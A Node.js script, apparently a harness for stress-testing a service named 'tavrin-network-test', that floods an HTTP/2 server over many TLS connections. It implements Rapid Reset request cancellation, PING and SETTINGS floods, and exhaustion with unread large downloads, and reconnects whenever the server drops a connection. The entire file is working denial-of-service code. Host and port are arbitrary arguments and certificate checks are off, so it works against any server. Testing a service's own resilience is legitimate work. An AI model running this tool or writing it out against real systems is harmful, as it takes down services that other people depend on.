// One address abusing HTTP/2 against the test service, on CONNECTIONS
// connections at once for SECONDS, opening a new one whenever the server
// ends one (at most 50 a second):
//   rapid-reset  a request, then its cancel (RST_STREAM), again and again;
//   ping         PING frames;
//   settings     SETTINGS frames, each of which the server must acknowledge;
//   streams      requests of 8 MiB downloads that are never read, as many
//                as the server lets open.
// Frames are written as fast as the connection takes them; what the server
// sends is read and dropped. Each of the CONNECTIONS opens again at most
// 50 times a second. Prints "DONE connections=N frames=M" at the
// end (N connections that opened TLS, M frames written).
//   node h2-flood.mjs MODE SECONDS CONNECTIONS LOCAL_ADDRESS HOST ADDRESS PORT
import tls from "node:tls";

const [mode, secondsText, connectionsText, localAddress, host, address, portText] = process.argv.slice(2);
const modes = ["rapid-reset", "ping", "settings", "streams"];
if (!modes.includes(mode) || !(Number(secondsText) > 0) || !(Number(connectionsText) > 0)) {
  process.stderr.write("usage: node h2-flood.mjs rapid-reset|ping|settings|streams SECONDS CONNECTIONS LOCAL_ADDRESS HOST ADDRESS PORT\n");
  process.exit(2);
}
const end = Date.now() + Number(secondsText) * 1000;
const port = Number(portText);
let opened = 0;
let frames = 0;

function frame(type, flags, stream, payload) {
  const head = Buffer.alloc(9);
  head.writeUIntBE(payload.length, 0, 3);
  head[3] = type;
  head[4] = flags;
  head.writeUInt32BE(stream, 5);
  return Buffer.concat([head, payload]);
}

// A literal header field without indexing, its name from the static table.
function literal(nameIndex, value) {
  const v = Buffer.from(value);
  if (v.length > 126) throw new Error("header value too long");
  return Buffer.concat([Buffer.from([nameIndex, v.length]), v]);
}

function request(stream, path) {
  // :method GET (2), :scheme https (7), then :path (4) and :authority (1).
  const block = Buffer.concat([Buffer.from([0x82, 0x87]), literal(4, path), literal(1, host)]);
  return frame(0x1, 0x5, stream, block);  // END_STREAM | END_HEADERS
}

function batch(state) {
  const out = [];
  for (let i = 0; i < 64; i++) {
    if (mode === "rapid-reset") {
      const id = state.next;
      state.next += 2;
      out.push(request(id, `/functions/tavrin-network-test?mode=ping&n=${id}`));
      out.push(frame(0x3, 0, id, Buffer.from([0, 0, 0, 8])));  // RST_STREAM, CANCEL
    } else if (mode === "ping") {
      out.push(frame(0x6, 0, 0, Buffer.alloc(8, i)));
    } else if (mode === "settings") {
      out.push(frame(0x4, 0, 0, Buffer.from([0, 4, 0, 0, 0xff, 0xff])));  // INITIAL_WINDOW_SIZE 65535
    } else {
      const id = state.next;
      state.next += 2;
      out.push(request(id, `/functions/tavrin-network-test?mode=download&bytes=8388608&n=${id}`));
      if (i === 7) break;  // a few at a time: the server refuses what is past its limit
    }
  }
  frames += out.length;
  return Buffer.concat(out);
}

function connect() {
  if (Date.now() >= end) return;
  const sock = tls.connect({ host: address, port, localAddress, servername: host, rejectUnauthorized: false, ALPNProtocols: ["h2"] });
  const state = { next: 1 };
  let again = false;
  const reconnect = () => {
    if (again) return;
    again = true;
    setTimeout(connect, 20);
  };
  sock.on("error", () => {});
  sock.on("close", reconnect);
  sock.on("data", () => {});
  sock.once("secureConnect", () => {
    opened++;
    // The preface and empty SETTINGS.
    sock.write(Buffer.concat([Buffer.from("PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"), frame(0x4, 0, 0, Buffer.alloc(0))]));
    // A batch at a time, letting the connection's events in between.
    const pump = () => {
      if (sock.destroyed) return;
      if (Date.now() >= end) return sock.destroy();
      if (mode === "streams" && state.next > 2 * 200) return;  // 200 streams asked for on this connection
      if (sock.write(batch(state))) setImmediate(pump);
      else sock.once("drain", pump);
    };
    pump();
  });
}

for (let i = 0; i < Number(connectionsText); i++) connect();
setTimeout(() => {
  process.stdout.write(`DONE connections=${opened} frames=${frames}\n`);
  process.exit(0);
}, end - Date.now() + 200);
